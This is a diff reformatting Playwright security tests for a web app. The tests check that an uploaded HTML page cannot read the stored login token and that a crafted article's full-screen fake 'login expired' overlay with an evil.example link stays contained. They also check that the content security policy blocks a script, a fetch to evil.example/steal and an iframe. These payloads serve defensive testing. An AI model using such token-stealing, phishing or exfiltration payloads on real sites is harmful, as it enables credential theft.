@@ -2,9 +2,12 @@ import { test, expect, ACCOUNTS, PASSWORD } from './fixtures'
 import { open, top } from './app'
 
 test.describe('web page view', () => {
-  test('an uploaded HTML page never runs with the app\'s storage', async ({ page }) => {
+  test("an uploaded HTML page never runs with the app's storage", async ({ page }) => {
     // logged in by API; the tokens go in by hand, as an init script would run in the frame too
-    const login = await page.request.post('/app-api/member/auth/login', { headers: { 'tenant-id': '1' }, data: { mobile: ACCOUNTS.admin, password: PASSWORD } })
+    const login = await page.request.post('/app-api/member/auth/login', {
+      headers: { 'tenant-id': '1' },
+      data: { mobile: ACCOUNTS.admin, password: PASSWORD },
+    })
     const tokens = (await login.json()).data
     await open(page)
     await page.evaluate((t) => localStorage.setItem('token', JSON.stringify(t)), tokens.accessToken)
@@ -14,8 +17,10 @@ test.describe('web page view', () => {
         file: {
           name: 'leak.html',
           mimeType: 'text/html',
-          buffer: Buffer.from('<script>try { parent.document.body.dataset.leak = localStorage.getItem("token") } catch (e) {}'
-            + ' try { document.body.dataset.leak = localStorage.getItem("token") } catch (e) {}</script><p id="shown">shown</p>'),
+          buffer: Buffer.from(
+            '<script>try { parent.document.body.dataset.leak = localStorage.getItem("token") } catch (e) {}' +
+              ' try { document.body.dataset.leak = localStorage.getItem("token") } catch (e) {}</script><p id="shown">shown</p>',
+          ),
         },
       },
     })
@@ -28,7 +33,7 @@ test.describe('web page view', () => {
     expect(await page.evaluate(() => document.body.dataset.leak)).toBeUndefined()
   })
 
-  test('the operator\'s agreement page still shows, sandboxed', async ({ page }) => {
+  test("the operator's agreement page still shows, sandboxed", async ({ page }) => {
     await open(page, `/pages/public/webview?url=${encodeURIComponent('/agreement/plat.html')}`)
     await expect(top(page).getByTestId('webview-refused')).toBeVisible()
     const origin = new URL(page.url()).origin
@@ -52,18 +57,24 @@ test.describe('rich text of a crafted article link', () => {
     `/pages/index/noticeDetail?title=${encodeURIComponent('公告')}&content=${encodeURIComponent(encodeURIComponent(html))}`
 
   test('draws nothing outside its box and sends no tap off-site', async ({ page }) => {
-    await open(page, article(
-      '<div class="fake" style="position:fixed;inset:0;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">登录已过期</div>'
-      + '<p><a href="https://evil.example/login">重新登录</a></p>'
-      + '<p><a href="/pages/message/index">站内消息</a></p>',
-    ))
+    await open(
+      page,
+      article(
+        '<div class="fake" style="position:fixed;inset:0;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">登录已过期</div>' +
+          '<p><a href="https://evil.example/login">重新登录</a></p>' +
+          '<p><a href="/pages/message/index">站内消息</a></p>',
+      ),
+    )
     const box = (await top(page).locator('.t-rich-text').boundingBox())!
     const fake = (await top(page).locator('.fake').boundingBox())!
     expect(fake.y).toBeGreaterThanOrEqual(box.y - 1)
     expect(fake.y + fake.height).toBeLessThanOrEqual(box.y + box.height + 1)
     // the title bar stays on top and tappable
     const title = (await top(page).getByText('新闻资讯').boundingBox())!
-    const hit = await page.evaluate(([x, y]) => !!document.elementFromPoint(x, y)?.closest('.t-rich-text'), [title.x + title.width / 2, title.y + title.height / 2])
+    const hit = await page.evaluate(
+      ([x, y]) => !!document.elementFromPoint(x, y)?.closest('.t-rich-text'),
+      [title.x + title.width / 2, title.y + title.height / 2],
+    )
     expect(hit).toBe(false)
     // an outside address stays text; an in-app path goes through the router's login check
     await top(page).getByText('重新登录').click()
@@ -93,7 +104,10 @@ test.describe('content security policy', () => {
       const foreign = document.createElement('script')
       foreign.src = 'https://evil.example/x.js'
       document.head.appendChild(foreign)
-      const sent = await fetch('https://evil.example/steal?t=1').then(() => 'sent', () => 'refused')
+      const sent = await fetch('https://evil.example/steal?t=1').then(
+        () => 'sent',
+        () => 'refused',
+      )
       const frame = document.createElement('iframe')
       frame.src = 'https://evil.example/frame.html'
       document.body.appendChild(frame)
@@ -104,7 +118,12 @@ test.describe('content security policy', () => {
     expect(probe).toEqual({
       inline: null,
       sent: 'refused',
-      blocked: ['connect-src https://evil.example/steal?t=1', 'frame-src https://evil.example', 'script-src-elem https://evil.example/x.js', 'script-src-elem inline'],
+      blocked: [
+        'connect-src https://evil.example/steal?t=1',
+        'frame-src https://evil.example',
+        'script-src-elem https://evil.example/x.js',
+        'script-src-elem inline',
+      ],
     })
   })
 })
